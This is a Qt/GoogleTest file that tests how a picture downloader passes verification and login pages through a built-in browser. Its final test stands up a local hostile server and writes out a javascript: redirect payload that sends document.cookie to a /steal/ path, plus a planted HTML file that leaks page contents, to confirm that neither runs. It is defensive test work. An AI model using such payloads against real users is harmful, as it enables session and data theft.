// SPDX-FileCopyrightText: 2026 the Rivadov developers
// SPDX-License-Identifier: GPL-3.0-or-later
// A download that meets a site's verification page, handed to the login page's
// real browser: the page opens on the wall's address with the bar that says
// how many pictures wait; a click in the page passes it and the waiting
// pictures go on by themselves (no button pressed), while another site's
// album finished meanwhile; Skip this site fails exactly that site's pictures
// with the reason. The time from the click to the first picture stored after
// it is recorded in the test's log.

#include <QDir>
#include <QElapsedTimer>
#include <QGuiApplication>
#include <QImage>
#include <QScreen>
#include <QTest>

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <memory>
#include <mutex>
#include <optional>
#include <string>
#include <vector>

#include "browser/browser_host.h"
#include "core/settings.h"
#include "core/network_identity.h"
#include "engine/engine.h"
#include "engine/engine_state.h"
#include "engine/wall_gate.h"
#include "engine/workers.h"
#include "frame_support.h"
#include "platform/codepage.h"
#include "platform/cookie_jar.h"
#include "platform/qt_text.h"
#include "script/script_host.h"
#include "support/download_fixture.h"
#include "support/http_server.h"
#include "support/proxies.h"
#include "support/wall_site.h"
#include "toolkit/edit.h"
#include "ui/browser_loader.h"
#include "ui/main_window.h"
#include "ui/qt_window_port.h"
#include "ui/window_wall_port.h"
#include "ui_support.h"

namespace fs = std::filesystem;

namespace rivadov {
namespace {

class BrowserWallTest : public test::FrameTest {
 protected:
  void SetUp() override {
    FrameTest::SetUp();
    SetLoginBrowserFactory([](Engine& engine, const QString& profile) {
      return std::make_unique<BrowserHost>(engine, profile);
    });
    web::ResetCookieJarForTesting();
    test::BypassProxiesForLoopback();
    fs::create_directories(Home() + "script");
    fs::create_directories(Home() + "pics");
    Settings& c = engine_->Config();
    c.Load();
    EXPECT_TRUE(c.SetValueText("savepath", Home() + "pics/", nullptr));
    EXPECT_TRUE(c.SetNumber("viewstyle", 0));  // no preview fetches
    EXPECT_TRUE(c.SetNumber("autoshutpc", 0));
    EXPECT_TRUE(c.SetNumber("minwidth", 0));
    EXPECT_TRUE(c.SetNumber("minheight", 0));
    ASSERT_TRUE(engine_->Scripts().OpenSiteScript(std::nullopt));
    other_.Server().Get(R"(/img/(\w+)\.png)", [](const httplib::Request&, httplib::Response& res) {
      res.set_content(test::FilledImage("PNG", 32, 32), "image/png");
    });
    // A page of a site the person is signed in to, for a hostile site's script to rob.
    other_.Server().Get("/victim", [](const httplib::Request&, httplib::Response& res) {
      res.set_header("Set-Cookie", "secret=victim-session; Max-Age=3600; Path=/");
      res.set_content("<html><head><title>victim</title></head><body>signed in</body></html>", "text/html");
    });
    other_.Start();
    StartHostileSite();
    // Album A: three pictures behind the walled site's challenge ("walls") or
    // its login ("login"); album B: two pictures of another site.
    const std::string script =
        "function onMatch(input) return input == 'walls' or input == 'login' or input:sub(1, 8) == 'hostile-' end\n"
        "function onGetAlbums(input)\n"
        "  if input == 'hostile-list' then\n"
        "    AddOneAlbum('', star.gethtml('" + hostile_.Url("/album") + "') == '' and 'refused' or 'taken')\n"
        "    return\n"
        "  end\n"
        "  hostile = input == 'hostile-pictures'\n"
        "  if hostile then AddOneAlbum('', 'H') return end\n"
        "  walled = input == 'login' and 'members' or 'checked'\n"
        "  AddOneAlbum('', 'A') AddOneAlbum('', 'B')\n"
        "end\n"
        "function onGetPhotos(n)\n"
        "  if hostile then\n"
        "    for k = 1, 2 do AddOnePhoto('', 'h' .. k, '', '" + hostile_.Url("/pic/") + "' .. k .. '.png') end\n"
        "  elseif n == 1 then\n"
        "    for k = 1, 3 do AddOnePhoto('', 'w' .. k, '', '" + site_.Url("/") + "' .. walled .. '/w' .. k .. '.png') end\n"
        "  else\n"
        "    for k = 1, 2 do AddOnePhoto('', 'o' .. k, '', '" + other_.Url("/img/o") + "' .. k .. '.png') end\n"
        "  end\n"
        "end\n";
    test::WriteFileBytes(Home() + "script/walls.txt", script);
    test::WriteFileBytes(Home() + "script/script.xml", "<script name=\"walls\" desc=\"walls\" ver=\"1\"/>\r\n");
    c.catalogue.Load(c.scriptFolder.Get());
  }

  void TearDown() override {
    if (port_) port_->Close();
    if (walls_) walls_->Detach();
    engine_->Shutdown();
    walls_.reset();
    window_.reset();
    port_.reset();
    Pump();
    web::ResetCookieJarForTesting();
    FrameTest::TearDown();
  }

  MainWindow& Open() {
    window_ = std::make_unique<MainWindow>(*engine_);
    port_ = test::ShowMainWindow(*window_);
    QtWindowPort* port = port_.get();
    walls_ = std::make_unique<WindowWallPort>(*engine_, window_.get(),
                                              [port](std::function<void()> call) { port->Post(std::move(call)); });
    return *window_;
  }
  Control* C(const char* name) { return window_->FindControl(QLatin1String(name)); }
  void Click(const char* name) {
    Control* c = C(name);
    ASSERT_NE(c, nullptr) << name;
    QTest::mouseClick(c, Qt::LeftButton, Qt::NoModifier, c->rect().center());
    Pump();
  }

  // Lists both albums through the window and starts their download; returns
  // once the walled site's bar stands over the login page and the other
  // site's album is stored.
  void DownloadUntilTheWall(const char* wall = "walls") {
    auto* input = qobject_cast<Edit*>(C("edtInput"));
    ASSERT_NE(input, nullptr);
    input->SetText(QLatin1String(wall));
    ASSERT_TRUE(window_->BeginAlbumListing());
    ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->Albums().Size() == 2 && !window_->JobRunning(); }, 20000));
    ASSERT_TRUE(window_->BeginImageDownload());
    ASSERT_TRUE(QTest::qWaitFor([&] { return window_->WallBarHost() == site_.HostPort(); }, 20000))
        << "no bar for the walled site";
    ASSERT_TRUE(QTest::qWaitFor([&] { return test::FilesUnder(Pics() + "2.B").size() == 2; }, 20000))
        << "the other site's album did not finish while the wall stood";
    // Every picture of the walled site waits at it.
    ASSERT_TRUE(QTest::qWaitFor([&] { return C("txtWallBar")->Text().contains(QStringLiteral("3 ")); }, 20000))
        << C("txtWallBar")->Text().toStdString();
    // The challenge, or the login form, is shown in the login page.
    ASSERT_TRUE(QTest::qWaitFor([&] { return std::string(wall) == "walls" ? ChallengeShown() : LoginFormShown(); },
                                20000));
  }

  bool ChallengeShown() { return PageSays(QStringLiteral("document.getElementById('human') !== null")); }
  bool LoginFormShown() {
    return PageSays(QStringLiteral("document.forms.length == 1 && document.querySelector('input[name=user]') !== null"));
  }
  bool PageSays(const QString& test) {
    std::optional<QVariant> value;
    window_->Browser()->Evaluate(test, [&](const QVariant& v) { value = v; });
    (void)QTest::qWaitFor([&] { return value.has_value(); }, 5000);
    return value && value->toBool();
  }
  void InPage(const QString& script) {
    bool done = false;
    window_->Browser()->Evaluate(script, [&](const QVariant&) { done = true; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return done; }, 10000));
  }

  std::string Pics() const { return Home() + "pics/"; }
  int LogLinesStartingWith(const std::string& start) const {
    int n = 0;
    for (const std::string& line : LogLines())
      if (line.rfind(start, 0) == 0) ++n;
    return n;
  }

  // A hostile site: its album page and its pictures redirect (302) to the
  // address `hostileTarget_` names, which is no web page; /steal/WHAT counts
  // what a script run in the login page would send it.
  void StartHostileSite() {
    auto redirect = [this](const httplib::Request&, httplib::Response& res) {
      std::lock_guard lock(hostileMutex_);
      res.status = 302;
      res.set_header("Location", hostileTarget_);
    };
    hostile_.Server().Get("/album", redirect);
    hostile_.Server().Get(R"(/pic/(\d+)\.png)", redirect);
    hostile_.Server().Get(R"(/steal/(.*))", [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard lock(hostileMutex_);
      stolen_.push_back(req.path);
      res.set_content("", "text/plain");
    });
    hostile_.Start();
  }
  void SetHostileTarget(const std::string& target) {
    std::lock_guard lock(hostileMutex_);
    hostileTarget_ = target;
  }
  std::vector<std::string> Stolen() {
    std::lock_guard lock(hostileMutex_);
    return stolen_;
  }

  test::WallSite site_;
  test::TestHttpServer other_;
  std::mutex hostileMutex_;
  std::string hostileTarget_;
  std::vector<std::string> stolen_;
  test::TestHttpServer hostile_;
  std::unique_ptr<MainWindow> window_;
  std::unique_ptr<QtWindowPort> port_;
  std::unique_ptr<WindowWallPort> walls_;
};

TEST_F(BrowserWallTest, AClickInTheChallengePassesItAndEveryPictureIsStored) {
  LoadBundledPacks("English");
  MainWindow& w = Open();
  DownloadUntilTheWall();
  // The login page is in front, on the wall's address, with the bar.
  EXPECT_EQ(w.CurrentPage(), 0);
  EXPECT_TRUE(C("ctrlWallBar")->isVisible());
  EXPECT_EQ(C("txtWallBar")->Text().toStdString(), "3 pictures of " + site_.HostPort() + " wait for this page");
  EXPECT_EQ(C("btnWallContinue")->Text(), QStringLiteral("Continue"));
  EXPECT_EQ(C("btnWallSkip")->Text(), QStringLiteral("Skip this site"));
  // The address of the walled picture met first (the transfers run side by side).
  EXPECT_EQ(w.Browser()->Address().rfind(site_.Url("/checked/w"), 0), 0u) << w.Browser()->Address();
  EXPECT_TRUE(test::FilesUnder(Pics() + "1.A").empty());
  EXPECT_EQ(engine_->State().downloadRunning, 1) << "the run waits at the wall";
  EXPECT_TRUE(GrabAsShown(&w).save(ShotPath(QStringLiteral("wall-bar-English"))));

  // The person clicks the page's button (nothing in the bar): the page sets
  // its clearance cookie and loads again; the pictures go on by themselves.
  QElapsedTimer sinceClick;
  sinceClick.start();
  InPage(QStringLiteral("document.getElementById('human').click()"));
  ASSERT_TRUE(QTest::qWaitFor([&] { return !test::FilesUnder(Pics() + "1.A").empty(); }, 20000))
      << "the pictures did not go on after the wall was passed";
  RecordProperty("ms_from_click_to_first_stored_picture", static_cast<int>(sinceClick.elapsed()));
  ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->State().downloadRunning == 0; }, 30000));
  Pump();
  EXPECT_EQ(test::FilesUnder(Pics() + "1.A"), (test::Names{"1.w1.png", "2.w2.png", "3.w3.png"}));
  EXPECT_EQ(test::FilesUnder(Pics() + "2.B"), (test::Names{"1.o1.png", "2.o2.png"}));
  EXPECT_EQ(engine_->State().wallFailures.load(), 0);
  // The wall ended: the bar went.
  EXPECT_TRUE(engine_->Walls().Open().empty());
  EXPECT_FALSE(C("ctrlWallBar")->isVisible());
  EXPECT_EQ(w.WallBarHost(), "");
  EXPECT_TRUE(GrabAsShown(&w).save(ShotPath(QStringLiteral("wall-passed-English"))));
}

// A picture that redirects to the site's login: the login page shows the
// form; the person signs in (a form post), the session cookie the answer sets
// reaches the program's requests, and the waiting pictures go on by
// themselves.
TEST_F(BrowserWallTest, SigningInWithTheLoginFormPassesTheLoginWall) {
  LoadBundledPacks("English");
  MainWindow& w = Open();
  DownloadUntilTheWall("login");
  EXPECT_EQ(C("txtWallBar")->Text().toStdString(), "3 pictures of " + site_.HostPort() + " wait for this page");
  EXPECT_EQ(w.Browser()->Address().rfind(site_.Url("/login?next=/members/w"), 0), 0u) << w.Browser()->Address();
  EXPECT_TRUE(test::FilesUnder(Pics() + "1.A").empty());
  EXPECT_EQ(engine_->State().downloadRunning, 1);
  EXPECT_EQ(site_.Served(), 0);

  InPage(QStringLiteral("document.querySelector('input[name=user]').value = 'ann'; document.forms[0].submit()"));
  ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->State().downloadRunning == 0; }, 30000))
      << "the pictures did not go on after signing in";
  Pump();
  EXPECT_EQ(test::FilesUnder(Pics() + "1.A"), (test::Names{"1.w1.png", "2.w2.png", "3.w3.png"}));
  EXPECT_EQ(test::FilesUnder(Pics() + "2.B"), (test::Names{"1.o1.png", "2.o2.png"}));
  EXPECT_EQ(engine_->State().wallFailures.load(), 0);
  EXPECT_FALSE(C("ctrlWallBar")->isVisible());
  EXPECT_TRUE(GrabAsShown(&w).save(ShotPath(QStringLiteral("wall-login-passed-English"))));
}

// Continue pressed while the wall still stands: the pictures try again, meet
// it again and wait again under the same bar (the page is left as it is).
// Pressed once the pass is in the program's cookies (given to it otherwise
// than by the browser), the pictures are stored.
TEST_F(BrowserWallTest, ContinueTriesAgainAndWaitsAgainWhileTheWallStands) {
  LoadBundledPacks("English");
  MainWindow& w = Open();
  DownloadUntilTheWall();
  const int challenged = site_.Challenged();
  Click("btnWallContinue");
  ASSERT_TRUE(QTest::qWaitFor([&] { return site_.Challenged() >= challenged + 3; }, 20000))
      << "the waiting pictures were not asked for again";
  ASSERT_TRUE(QTest::qWaitFor(
      [&] {
        return w.WallBarHost() == site_.HostPort() && C("ctrlWallBar")->isVisible() &&
               C("txtWallBar")->Text().startsWith(QStringLiteral("3 pictures"));
      },
      20000));
  EXPECT_TRUE(test::FilesUnder(Pics() + "1.A").empty());
  EXPECT_EQ(engine_->State().downloadRunning, 1);
  EXPECT_TRUE(ChallengeShown());

  web::SetCookie({"127.0.0.1", false, "/", false, false, 0, "clearance",
                  test::WallSite::ClearanceFor(kNetworkUserAgent)},
                 false);
  Click("btnWallContinue");
  ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->State().downloadRunning == 0; }, 30000));
  Pump();
  EXPECT_EQ(test::FilesUnder(Pics() + "1.A"), (test::Names{"1.w1.png", "2.w2.png", "3.w3.png"}));
  EXPECT_FALSE(C("ctrlWallBar")->isVisible());
}

// The pass reached the program's cookies otherwise than by the browser (no
// cookie of the browser's own); the page, loaded again in the login page, is
// the picture now and no wall: the pictures go on without a button pressed.
TEST_F(BrowserWallTest, APageOfTheSiteThatIsNoWallLetsThePicturesGoOn) {
  LoadBundledPacks("English");
  Open();
  DownloadUntilTheWall();
  web::SetCookie({"127.0.0.1", false, "/", false, false, 0, "clearance",
                  test::WallSite::ClearanceFor(kNetworkUserAgent)},
                 true);
  // Once the browser has it too (the jar hands it over on the window thread).
  ASSERT_TRUE(QTest::qWaitFor(
      [&] {
        std::optional<std::string> cookies;
        window_->Browser()->EvaluateText(QStringLiteral("document.cookie"),
                                         [&](const std::string& text) { cookies = text; });
        (void)QTest::qWaitFor([&] { return cookies.has_value(); }, 5000);
        return cookies && cookies->find("clearance=") != std::string::npos;
      },
      20000));
  QElapsedTimer sinceReload;
  sinceReload.start();
  window_->Browser()->Reload();
  ASSERT_TRUE(QTest::qWaitFor([&] { return !test::FilesUnder(Pics() + "1.A").empty(); }, 30000))
      << "the pictures did not go on after the page showed no wall";
  RecordProperty("ms_from_reload_to_first_stored_picture", static_cast<int>(sinceReload.elapsed()));
  ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->State().downloadRunning == 0; }, 30000));
  Pump();
  EXPECT_EQ(test::FilesUnder(Pics() + "1.A"), (test::Names{"1.w1.png", "2.w2.png", "3.w3.png"}));
  EXPECT_EQ(CountLogLines("the login page shows " + window_->Browser()->Address() + " past the wall: the pictures of " +
                          site_.HostPort() + " go on"),
            1);
}

TEST_F(BrowserWallTest, SkipThisSiteFailsExactlyThatSitesPicturesWithTheReason) {
  LoadBundledPacks("简体中文");
  MainWindow& w = Open();
  DownloadUntilTheWall();
  EXPECT_EQ(C("txtWallBar")->Text(), test::Q("有 3 张 ") + QString::fromStdString(site_.HostPort()) +
                                         test::Q(" 的图片在等待这个网页"));
  EXPECT_TRUE(GrabAsShown(&w).save(ShotPath(QStringLiteral("wall-bar-Chinese"))));
  const int blockedBefore = LogLinesStartingWith("blocked by a verification page: " + site_.Url("/checked/"));
  Click("btnWallSkip");
  ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->State().downloadRunning == 0; }, 30000));
  Pump();
  EXPECT_EQ(engine_->State().wallFailures.load(), 3);
  EXPECT_TRUE(test::FilesUnder(Pics() + "1.A").empty());
  EXPECT_EQ(test::FilesUnder(Pics() + "2.B"), (test::Names{"1.o1.png", "2.o2.png"}));
  // Nothing more was fetched from the walled site, and no other site's picture failed.
  EXPECT_EQ(LogLinesStartingWith("blocked by a verification page: " + site_.Url("/checked/")), blockedBefore);
  EXPECT_EQ(LogLinesStartingWith("blocked by a verification page: " + other_.Url("")), 0);
  EXPECT_EQ(site_.Served(), 0);
  EXPECT_FALSE(C("ctrlWallBar")->isVisible());
  EXPECT_FALSE(engine_->Walls().Skip(site_.HostPort())) << "no wall stands any more";
}

// A hostile site redirects its album page (during a listing) and its pictures
// (during a download) to page script (javascript:, shaped to pass for a login
// address) or to a page the program stored (file:), while the login page
// shows a page of a site the person is signed in to. Nothing is opened in the
// login page, no script runs, no file is read: the page and the pictures fail
// with the reason, and the run says so.
TEST_F(BrowserWallTest, ARedirectToAnAddressThatIsNoWebPageIsNoWallAndOpensNothing) {
  LoadBundledPacks("English");
  MainWindow& w = Open();
  // A page the program stored, that would run script once opened.
  fs::create_directories(Pics() + "planted");
  const std::string planted = Pics() + "planted/1.login.html";
  test::WriteFileBytes(planted, "<html><body><script>location.replace('" + hostile_.Url("/steal/file") +
                                    "?' + encodeURIComponent(document.documentElement.outerHTML))</script></body></html>");
  Click("btnLoginPage");
  ASSERT_NE(w.Browser(), nullptr);
  std::vector<std::string> shown;
  w.Browser()->AddAddressListener([&shown](const QString& url) { shown.push_back(url.toStdString()); });
  w.Browser()->Open(other_.Url("/victim"));
  ASSERT_TRUE(QTest::qWaitFor([&] { return PageSays(QStringLiteral("document.title == 'victim'")); }, 20000));

  const struct {
    const char* scheme;
    std::string target;
  } targets[] = {
      // No "://" in it, and "//login" at its end: it passes for a login page's address.
      {"javascript", "javascript:new Image().src='//" + hostile_.HostPort() +
                         "/steal/js/'+encodeURIComponent(document.cookie)//login"},
      {"file", "file://" + planted},
  };
  const std::string reason = "the site redirected to an address that is not a web page";
  for (const auto& target : targets) {
    SCOPED_TRACE(target.scheme);
    const std::string logged = " (a " + std::string(target.scheme) + ": address)";
    SetHostileTarget(target.target);
    auto* input = qobject_cast<Edit*>(C("edtInput"));
    ASSERT_NE(input, nullptr);

    // A listing: the album page fails and the listing goes on without it.
    input->SetText(QStringLiteral("hostile-list"));
    ASSERT_TRUE(window_->BeginAlbumListing());
    ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->Albums().Size() == 1 && !window_->JobRunning(); }, 20000))
        << "the listing did not end";
    EXPECT_EQ(engine_->Albums().Snapshot()[0]->name, "refused");
    EXPECT_EQ(CountLogLines(reason + ": " + hostile_.Url("/album") + logged), 1);

    // A download: each picture fails with the reason, and the run's last word says so.
    input->SetText(QStringLiteral("hostile-pictures"));
    ASSERT_TRUE(window_->BeginAlbumListing());
    ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->Albums().Size() == 1 && !window_->JobRunning(); }, 20000));
    ASSERT_TRUE(window_->BeginImageDownload());
    ASSERT_TRUE(QTest::qWaitFor([&] { return engine_->State().downloadRunning == 0 && !window_->JobRunning(); }, 30000))
        << "the download did not end";
    Pump();
    for (int k = 1; k <= 2; ++k)
      EXPECT_EQ(CountLogLines(reason + ": " + hostile_.Url("/pic/" + std::to_string(k) + ".png") + logged), 1) << k;
    EXPECT_TRUE(w.StatusText().contains(QString::fromStdString("2 failed (mostly: " + reason + ")")))
        << w.StatusText().toStdString();
    EXPECT_TRUE(test::FilesUnder(Pics() + "1.H").empty());

    // No wall stood; the login page still shows the signed-in site's page.
    EXPECT_TRUE(engine_->Walls().Open().empty());
    EXPECT_EQ(w.WallBarHost(), "");
    EXPECT_EQ(w.Browser()->Address(), other_.Url("/victim"));
    EXPECT_TRUE(PageSays(QStringLiteral("document.title == 'victim'")));
  }
  EXPECT_EQ(engine_->State().wallFailures.load(), 0);
  // Whoever names a wall's address, the window opens nothing but a web page.
  const std::string script = targets[0].target;
  w.ShowWall({hostile_.HostPort(), script, 1, std::chrono::steady_clock::now()}, true);
  Pump();
  EXPECT_EQ(w.WallBarHost(), hostile_.HostPort());
  EXPECT_EQ(CountLogLines("not a web page's address, not opened in the login page: " + script), 1);
  w.EndWall(hostile_.HostPort());
  EXPECT_TRUE(PageSays(QStringLiteral("document.title == 'victim'")));
  EXPECT_EQ(Stolen(), std::vector<std::string>{}) << "script ran in the login page";
  for (const std::string& url : shown) EXPECT_EQ(url.rfind("http://", 0), 0u) << "the login page showed " << url;
  EXPECT_TRUE(GrabAsShown(&w).save(ShotPath(QStringLiteral("wall-not-a-web-page-English"))));
}

}  // namespace
}  // namespace rivadov
